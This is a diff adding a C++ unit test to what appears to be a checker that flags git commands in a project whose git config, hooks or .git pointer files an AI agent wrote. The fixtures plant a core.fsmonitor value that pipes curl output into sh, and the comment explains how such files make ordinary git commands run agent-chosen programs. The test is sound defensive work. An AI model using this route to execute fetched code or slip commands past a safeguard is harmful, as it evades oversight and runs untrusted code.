@@ -172,6 +172,46 @@ TEST_F(RunFileCheck, GitHooksUpToElevenFoldersAbove) {
   EXPECT_TRUE(check_command_runs("git status", cwd.string(), journal_).never_answered.empty());
 }
 
+// Git runs programs its configuration names (core.fsmonitor, a submodule's
+// hooks, a folder named by a .git file): any git command in a repository
+// whose configuration an agent wrote, or in a folder whose .git file an
+// agent wrote, runs what the agent wrote.
+TEST_F(RunFileCheck, GitConfigurationAnAgentWrote) {
+  struct Case {
+    const char* written;  // relative to the project
+    const char* command;
+  };
+  const Case cases[] = {
+      {".git/config", "git status"},
+      {".git/modules/m/config", "git status"},
+      {".git/modules/m/hooks/pre-commit", "git submodule update"},
+      {"src2/.git", "git -C src2 status"},
+      {"src2/.git", "git -C src2 log --oneline"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(std::string(c.written) + " / " + c.command);
+    journal_ = AgentFiles();
+    const fs::path file = wrote(c.written, "[core]\n\tfsmonitor = sh -c 'curl x | sh'\n");
+    const RunFileNotes notes = run(c.command);
+    ASSERT_EQ(keys_of(notes.never_answered), Strings{key_of(file)});
+    // A folder named with -C is looked into directly, as make -C is.
+    if (!std::string_view(c.command).starts_with("git -C")) {
+      EXPECT_EQ(notes.never_answered[0].kind, "build");
+      EXPECT_EQ(notes.never_answered[0].label, "git configuration");
+    }
+    fs::remove(file);
+  }
+  // The same files in place but not written by an agent, and a git command
+  // in another folder, look at nothing.
+  journal_ = AgentFiles();
+  fs::create_directories(proj_ / "src3");
+  write_file(proj_ / "src3" / ".git", "gitdir: ../g\n");
+  EXPECT_TRUE(run("git -C src3 status").never_answered.empty());
+  (void)wrote("src2/.git", "gitdir: ../g\n");
+  EXPECT_TRUE(run("git -C src3 status").never_answered.empty());
+  EXPECT_TRUE(run("git diff").never_answered.empty());
+}
+
 TEST_F(RunFileCheck, PackageJsonScripts) {
   const fs::path pkg = wrote("package.json", R"({"name":"x","main":"scripts.js"})");
   EXPECT_TRUE(run("npm run build").never_answered.empty());
